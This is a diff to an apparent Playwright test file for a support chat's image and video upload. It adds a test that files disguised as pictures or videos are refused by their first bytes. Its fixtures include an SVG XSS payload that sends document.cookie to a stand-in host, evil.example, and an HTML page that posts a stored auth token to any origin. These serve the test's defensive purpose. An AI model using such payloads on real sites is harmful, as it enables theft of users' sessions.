@@ -287,7 +287,9 @@ test('a picture is scaled, sent, shown and opened in the viewer; an oversize fil
   await expect(viewer).toHaveCount(0);
   await expect(page.getByTestId('support-chat-page')).toBeVisible();
 
-  await page.getByTestId('support-pick-image').setInputFiles({ name: 'big.jpg', mimeType: 'image/jpeg', buffer: Buffer.alloc(10_485_761, 1) });
+  const big = Buffer.alloc(10_485_761, 1);
+  big.set([0xff, 0xd8, 0xff]);
+  await page.getByTestId('support-pick-image').setInputFiles({ name: 'big.jpg', mimeType: 'image/jpeg', buffer: big });
   await expect(page.getByRole('alert')).toHaveText('文件大小超过限制（最大 10MB）');
   expect((await inspect(app)).messages).toHaveLength(1);
 });
@@ -317,11 +319,42 @@ test('the attach sheet offers the gallery, the camera and a video; a video is se
   expect(await viewer.getByTestId('support-video').evaluate((v: HTMLVideoElement) => v.paused)).toBe(true);
   await viewer.getByRole('button', { name: '返回' }).click();
 
-  // Not a video at all: the player says so.
-  await page.getByTestId('support-pick-video').setInputFiles({ name: 'broken.mp4', mimeType: 'video/mp4', buffer: Buffer.alloc(2048, 0) });
+  // An MP4 that opens right but holds nothing playable: the player says so.
+  const broken = Buffer.alloc(2048, 0);
+  broken.write('\0\0\0\x18ftypmp42', 0, 'latin1');
+  await page.getByTestId('support-pick-video').setInputFiles({ name: 'broken.mp4', mimeType: 'video/mp4', buffer: broken });
   await expect(bubbles(page).getByRole('button', { name: '播放视频' })).toHaveCount(2);
   await bubbles(page).getByRole('button', { name: '播放视频' }).first().click();
   await expect(viewer.getByText('视频加载失败')).toBeVisible();
+});
+
+test('a file is judged by its first bytes: an SVG or a page named as a picture or a video is refused and nothing is uploaded', async ({ app }) => {
+  const { page } = app;
+  await openSupport(app);
+  await connected(page);
+  const uploads: string[] = [];
+  page.on('request', (r) => {
+    if (r.url().includes('/fileUploadAndDownload/upload')) uploads.push(r.url());
+  });
+  const svg = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>fetch("https://evil.example/?c="+document.cookie)</script></svg>';
+  const html = '<!DOCTYPE html><html><body><script>parent.postMessage(localStorage.getItem("auth_token"), "*")</script></body></html>';
+  const cases = [
+    ['support-pick-image', { name: 'cat.png', mimeType: 'image/png', buffer: Buffer.from(svg) }, '只能发送 PNG、JPEG、GIF 或 WebP 格式的图片'],
+    ['support-pick-image', { name: 'cat.svg', mimeType: 'image/svg+xml', buffer: Buffer.from(svg) }, '只能发送 PNG、JPEG、GIF 或 WebP 格式的图片'],
+    ['support-pick-camera', { name: 'photo.jpg', mimeType: 'image/jpeg', buffer: Buffer.from(html) }, '只能发送 PNG、JPEG、GIF 或 WebP 格式的图片'],
+    ['support-pick-video', { name: 'clip.mp4', mimeType: 'video/mp4', buffer: Buffer.from(html) }, '只能发送 MP4、MOV、3GP 或 WebM 格式的视频'],
+    // A real picture is not a video.
+    ['support-pick-video', { name: 'clip.webm', mimeType: 'video/webm', buffer: solidPng([1, 2, 3], 8) }, '只能发送 MP4、MOV、3GP 或 WebM 格式的视频'],
+  ] as const;
+  for (const [input, file, message] of cases) {
+    await page.getByTestId(input).setInputFiles({ ...file });
+    await expect(page.getByText(message).first()).toBeVisible();
+  }
+  // A real picture with the wrong name still goes.
+  await page.getByTestId('support-pick-image').setInputFiles({ name: 'really-a-png.jpg', mimeType: 'image/jpeg', buffer: solidPng([10, 200, 10], 8) });
+  await expect(bubbles(page).locator('img[alt="图片"]')).toBeVisible();
+  expect(uploads).toHaveLength(1);
+  expect((await inspect(app)).messages).toHaveLength(1);
 });
 
 /** A short real video, recorded from a canvas in the page. */
